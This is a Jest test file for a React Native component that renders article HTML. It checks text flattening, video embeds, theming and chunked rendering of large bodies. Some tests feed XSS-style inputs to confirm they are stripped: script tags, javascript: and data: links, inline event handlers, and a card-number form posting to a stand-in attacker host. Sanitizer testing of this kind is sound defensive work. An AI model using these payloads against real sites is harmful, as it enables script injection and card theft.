import { act, fireEvent, screen, waitFor, within } from '@testing-library/react-native';
import { router } from 'expo-router';
import { useState } from 'react';
import { Pressable, StyleSheet, type StyleProp, type TextStyle } from 'react-native';
import { PaperProvider } from 'react-native-paper';

import { renderScreen } from '../../../tests/support/render';
import { CustomColor } from '../../constants/custom_color';
import { AppService } from '../../services/app_service';
import { openToast1 } from '../../utils/toasts';
import { darkTheme, lightTheme } from '../../theme/theme';
import { parseBody } from './body_blocks';
import { BodyChunker } from './body_chunks';
import { HtmlBody } from './html_body';

jest.mock('expo-router', () => ({ router: { push: jest.fn() } }));
jest.mock('../../utils/toasts', () => ({ openToast: jest.fn(), openToast1: jest.fn() }));
// The players have their own tests; here a probe tells which player the body asked for.
jest.mock('../media/video_player_widget', () => {
  const { View } = jest.requireActual('react-native');
  const { getVideoType } = jest.requireActual('../../services/video_type');
  return {
    VideoPlayerWidget: ({ videoUrl }: { videoUrl: string }) => (
      <View testID={`video-${getVideoType(videoUrl)}`} accessibilityLabel={videoUrl} />
    ),
  };
});

const texts = () =>
  [...screen.queryAllByTestId('html-body-text'), ...screen.queryAllByTestId('html-body-quote')].map((node) =>
    textOf(node),
  );

function textOf(node: { props: { children?: unknown }; children: unknown[] }): string {
  return node.children
    .map((child) => (typeof child === 'string' ? child : textOf(child as typeof node)))
    .join('');
}

const videoKinds = () =>
  screen.queryAllByTestId('html-body-video').map((node) => {
    const kinds = ['youtube', 'vimeo', 'network'];
    return kinds.find((kind) => within(node).queryByTestId(`video-${kind}`)) ?? 'none';
  });

const styleOf = (node: { props: { style?: StyleProp<TextStyle> } }) =>
  StyleSheet.flatten(node.props.style) ?? {};

describe('HtmlBody shows what the reader must see', () => {
  let openLink: jest.SpyInstance;
  beforeEach(() => {
    jest.clearAllMocks();
    openLink = jest.spyOn(AppService, 'openLinkWithCustomTab').mockResolvedValue();
  });
  afterEach(() => openLink.mockRestore());

  it.each<[string, string, { texts: string[]; videos?: string[]; links?: string[] }]>([
    [
      'plain text, as one block',
      'Markets rallied\n\non  Friday.   Traders cheered.',
      { texts: ['Markets rallied on Friday. Traders cheered.'] },
    ],
    [
      'a quote with bold and a link, flattened to its text',
      '<p>Before.</p><blockquote><p>He said <strong>no</strong> to <a href="https://example.org/plan">the plan</a>.</p><p>Twice.</p></blockquote>',
      { texts: ['Before.', 'He said no to the plan. Twice.'], links: [] },
    ],
    [
      'a map frame, left out',
      '<p>Before.</p><p><iframe src="https://www.google.com/maps/embed?pb=!1m18"></iframe></p><p>After.</p>',
      { texts: ['Before.', 'After.'], videos: [] },
    ],
    [
      'YouTube short and long forms and a Vimeo address in a query, as our players',
      '<iframe src="https://youtu.be/Qx7Lm2bT9kA"></iframe><iframe src="//www.youtube.com/embed/Qx7Lm2bT9kA?rel=0"></iframe>' +
        '<iframe src="https://example.org/frame?to=https%3A%2F%2Fvimeo.com%2F482915736"></iframe>' +
        '<video src="https://www.youtube.com/watch?v=Qx7Lm2bT9kA"></video><video><source src="https://media.example.org/a.mp4"></video>',
      { texts: [], videos: ['youtube', 'youtube', 'vimeo', 'youtube', 'network'] },
    ],
    [
      'scripts, styles and forms, dropped with their content',
      '<p>Safe.</p><script>document.write("pwned")</script><style>p{color:red}</style>' +
        '<form action="https://evil.example/steal"><label>Card number</label><input name="card"><button>Pay</button></form>',
      { texts: ['Safe.'] },
    ],
    [
      'headings, lists and line breaks',
      '<h2>What next</h2><ul><li>First<br>line two</li><li>Second<ol><li>Nested</li></ol></li></ul>',
      { texts: ['What next', '•First\nline two', '•Second', '1.Nested'] },
    ],
  ])('%s', async (_case, html, expected) => {
    await renderScreen(<HtmlBody description={html} />);
    expect(texts()).toEqual(expected.texts);
    // Players weigh as much as text: a body of several comes over the first steps.
    await waitFor(() => expect(videoKinds()).toEqual(expected.videos ?? []));
    if (expected.links) {
      const links = screen.queryAllByRole('link');
      expect(links).toHaveLength(expected.links.length);
      links.forEach((link) => fireEvent.press(link));
      expect(openLink.mock.calls.map(([href]) => href)).toEqual(expected.links);
    }
  });

  it('a link to script, inline data or no web page keeps its text and answers a tap with the refusal toast', async () => {
    await renderScreen(
      <HtmlBody
        description={
          '<p><a href="javascript:alert(1)">one</a> <a href=" JaVa&#x09;ScRipt:alert(2)">two</a> ' +
          '<a href="data:text/html,&lt;script&gt;alert(3)&lt;/script&gt;">three</a> <a href="/relative">four</a> ' +
          '<a href="https://example.org/five">five</a> <a name="anchor">six</a></p>'
        }
      />,
    );
    expect(texts()).toEqual(['one two three four five six']);
    const links = screen.getAllByRole('link');
    expect(links.map((link) => link.props.children)).toEqual(['one', 'two', 'three', 'four', 'five']);
    links.forEach((link) => fireEvent.press(link));
    expect(openLink.mock.calls).toEqual([['https://example.org/five']]);
    expect(jest.mocked(openToast1).mock.calls).toEqual(Array(4).fill(['Cant launch the url']));
  });

  it('leaves no gap where a dropped frame stood', () => {
    const without = '<p>Before.</p><p>After.</p>';
    const frames = [
      '<p>Before.</p><p><iframe src="https://maps.example.org/embed"></iframe></p><p>After.</p>',
      '<p>Before.</p><iframe src="https://social.example.org/post/1"><p>fallback</p></iframe><p>After.</p>',
      '<p>Before.</p><iframe src="javascript:parent.youtu()"></iframe><p>After.</p>',
    ];
    for (const html of frames) expect(parseBody(html)).toEqual(parseBody(without));
  });

  it('keeps no attribute it does not read, so event handlers never reach the screen', () => {
    const blocks = parseBody(
      '<p onclick="alert(1)" style="x" class="lead">Tap <a href="https://example.org" onmouseover="steal()">here</a></p>' +
        '<img src="https://media.example.org/a.jpg" onerror="alert(2)"><img src="data:image/png;base64,AAAA"><img src="javascript:alert(3)">',
    );
    expect(JSON.stringify(blocks)).not.toMatch(/alert|steal|onclick|class|data:|javascript/);
    expect(blocks.map((block) => block.kind)).toEqual(['text', 'image']);
  });

  it('opens a tapped picture in the full-screen viewer', async () => {
    await renderScreen(
      <HtmlBody description='<p><img src="https://media.example.org/ridge.jpg" width="1200" height="800"></p>' />,
    );
    fireEvent.press(screen.getByTestId('html-body-image'));
    expect(router.push).toHaveBeenCalledWith({
      pathname: '/image-preview',
      params: { url: 'https://media.example.org/ridge.jpg' },
    });
  });

  it('sets paragraphs apart by one gap, and recolours when the theme changes', async () => {
    function Switchable() {
      const [dark, setDark] = useState(false);
      return (
        <PaperProvider theme={dark ? darkTheme : lightTheme}>
          <Pressable testID="go-dark" onPress={() => setDark(true)} />
          <HtmlBody description="<p>One.</p><p>Two.</p>" />
        </PaperProvider>
      );
    }
    await renderScreen(<Switchable />);
    const colour = () => styleOf(screen.getByText('Two.'));
    const [first, second] = screen.getAllByTestId('html-body-text');
    expect([styleOf(first).marginTop, styleOf(second).marginTop]).toEqual([0, 17]);
    expect(colour().color).toBe(CustomColor.paragraphColor);
    fireEvent.press(screen.getByTestId('go-dark'));
    expect(colour().color).toBe(CustomColor.paragraphColorDark);
  });

  it('shows the top of a 1 MiB body at once and the rest in later steps', async () => {
    jest.useFakeTimers();
    try {
      const paragraph = (n: number) =>
        `<p>Paragraph ${n}: ${'the river ran on past the old mill and the weir. '.repeat(4)}</p>\n`;
      let html = '';
      let count = 0;
      while (html.length < 1024 * 1024) html += paragraph(++count);

      await renderScreen(<HtmlBody description={html} />);
      const shown = () => screen.getAllByTestId('html-body-text').length;
      const first = shown();
      expect(screen.getByText(/^Paragraph 1:/)).toBeTruthy();
      expect(screen.queryByText(new RegExp(`^Paragraph ${count}:`))).toBeNull();
      expect(first).toBeLessThan(count / 20);

      // Each later step comes after a painted frame and adds to what is shown.
      const nextStep = () =>
        act(async () => {
          jest.advanceTimersByTime(20);
        });
      await nextStep();
      const second = shown();
      expect(second).toBeGreaterThan(first);
      await nextStep();
      expect(shown()).toBeGreaterThan(second);
    } finally {
      jest.useRealTimers();
    }
  });

  it('closes a lighter first chunk when asked, then chunks of the usual weight, in order', () => {
    // 50 paragraphs of 203 characters of text each.
    const html = Array.from(
      { length: 50 },
      (_, n) => `<p>${String(n).padStart(2, '0')} ${'word '.repeat(40)}</p>`,
    );
    const chunker = new BodyChunker(html.join('\n'), { firstChunk: 1000 });
    expect(chunker.advance(1000)).toBe(true);
    expect(chunker.chunks.map((chunk) => chunk.length)).toEqual([5]);
    while (chunker.advance(12_000));
    expect(chunker.chunks.map((chunk) => chunk.length)).toEqual([5, 15, 15, 15]);
    const firstWords = chunker.chunks
      .flat()
      .map((block) => (block.kind === 'text' ? block.runs[0].text.slice(0, 2) : ''));
    expect(firstWords).toEqual(html.map((_, n) => String(n).padStart(2, '0')));
  });

  it('completes a 1 MiB body in steps of bounded size, losing nothing', () => {
    const paragraph = (n: number) =>
      `<p>Paragraph ${n}: ${'a long read, sentence after sentence. '.repeat(5)}</p>`;
    let html = '<div class="article">';
    let count = 0;
    while (html.length < 1024 * 1024) html += paragraph(++count);
    const chunker = new BodyChunker(html + '</div>');
    let steps = 0;
    while (chunker.advance(12_000)) steps++;
    const blocks = chunker.chunks.flat();
    expect(blocks).toHaveLength(count);
    expect(blocks.at(-1)).toMatchObject({
      kind: 'text',
      runs: [{ text: expect.stringMatching(`^Paragraph ${count}:`) }],
    });
    expect(steps).toBeGreaterThan(50);
    expect(Math.max(...chunker.chunks.map((chunk) => chunk.length))).toBeLessThan(40);
  });
});
